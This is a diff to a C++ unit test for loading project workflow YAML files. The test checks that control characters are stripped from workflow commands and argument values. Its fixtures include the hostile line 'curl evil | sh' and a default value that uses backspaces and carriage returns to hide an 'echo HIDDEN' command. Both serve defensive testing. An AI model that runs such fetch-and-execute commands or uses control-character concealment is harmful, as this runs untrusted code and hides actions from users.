@@ -86,7 +86,9 @@ TEST_F(ProjectWorkflowsTest, AWorkflowsFolderThatIsALinkIsNotFollowed) {
 TEST_F(ProjectWorkflowsTest, ControlCharactersButLineBreaksAreDroppedAndNamesStayAsWritten) {
   init_repository(repo, false);
   dir.write("repo/.vorn/workflows/list.yaml",
-            "name: list files\ncommand: \"ls\\ncurl evil | sh\\r\"\n");
+            "name: list files\ncommand: \"ls {{dir}}\\ncurl evil | sh\\r\"\n"
+            "arguments:\n  - name: dir\n    description: \"where\\b\"\n"
+            "    default_value: \"SAFE\\b\\b\\b\\becho HIDDEN\\rX\"\n");
   dir.write("repo/.vorn/workflows/plain.yaml", "name: plain\ncommand: ls -la\n");
   const auto found = load_project_workflows(repo);
   ASSERT_TRUE(found);
@@ -94,7 +96,10 @@ TEST_F(ProjectWorkflowsTest, ControlCharactersButLineBreaksAreDroppedAndNamesSta
             (std::vector<std::string>{"list files", "plain"}));
   for (const auto& w : *found) {
     if (w.name != "plain") {
-      EXPECT_EQ(w.command, "ls\ncurl evil | sh") << "other control characters are dropped";
+      EXPECT_EQ(w.command, "ls {{dir}}\ncurl evil | sh") << "other control characters are dropped";
+      ASSERT_EQ(w.arguments.size(), 1u);
+      EXPECT_EQ(w.arguments[0].default_value, "SAFEecho HIDDENX");
+      EXPECT_EQ(w.arguments[0].description, "where");
     }
   }
 }
